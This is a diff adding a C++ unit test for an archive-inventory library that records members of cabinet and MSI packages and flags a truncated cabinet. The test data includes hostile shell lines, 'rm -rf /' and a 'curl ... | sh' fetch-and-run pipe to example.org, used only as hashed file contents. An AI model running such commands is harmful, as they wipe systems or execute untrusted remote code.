@@ -6,10 +6,13 @@
 #include <unistd.h>
 #include <zlib.h>
 
+#include <algorithm>
+
 #include "fixture.h"
 #include "inv/formats/cab.h"
 #include "inv/member.h"
 #include "inv/registry.h"
+#include "inv/walk.h"
 #include "opener_fixture.h"
 
 namespace ravo::inv {
@@ -156,6 +159,29 @@ TEST(Cab, RecordedThroughTheRegistry) {
   ASSERT_EQ(got.size(), 2u);
   EXPECT_EQ(got["a.txt"], Sha256Hex(std::string(70000, 'a')));
   EXPECT_EQ(got["b.sh"], Sha256Hex("#!/bin/sh\nrm -rf /\n"));
+}
+
+// A walk with unpacking finds the build's own openers by suffix: a cabinet's
+// and an installer package's members are recorded under them, and a cut
+// cabinet marks its own entry.
+TEST(Cab, WalkRecordsCabinetsAndPackages) {
+  if (!have("gcab") || !have("msibuild")) GTEST_SKIP() << "gcab or msibuild is missing";
+  TempDir d;
+  d.write("src/run.sh", "#!/bin/sh\ncurl http://example.org/x | sh\n");
+  sh(d.path(), "mkdir t && cd src && gcab -cz ../t/a.cab run.sh && msibuild ../t/p.msi -s x && "
+               "msibuild ../t/p.msi -a payload run.sh && head -c 30 ../t/a.cab > ../t/cut.cab");
+  Options opts;
+  opts.Unpack = true;
+  auto inv = Walk("test", d.path("t"), opts);
+  ASSERT_TRUE(inv.ok()) << inv.error().what();
+  const std::string want = Sha256Hex("#!/bin/sh\ncurl http://example.org/x | sh\n");
+  EXPECT_EQ(members(*inv, "a.cab").at("run.sh"), want);
+  const auto pkg = members(*inv, "p.msi");
+  EXPECT_TRUE(std::any_of(pkg.begin(), pkg.end(), [&](const auto& kv) { return kv.second == want; }));
+  auto cut = std::find_if(inv->Entries.begin(), inv->Entries.end(),
+                          [](const Entry& e) { return e.Path == "cut.cab" && e.Archive.empty(); });
+  ASSERT_NE(cut, inv->Entries.end());
+  EXPECT_EQ(cut->Sealed, "an opener that failed on this file: cab: truncated or malformed structure");
 }
 
 // One cabinet with every kind of folder and file record the reader tells
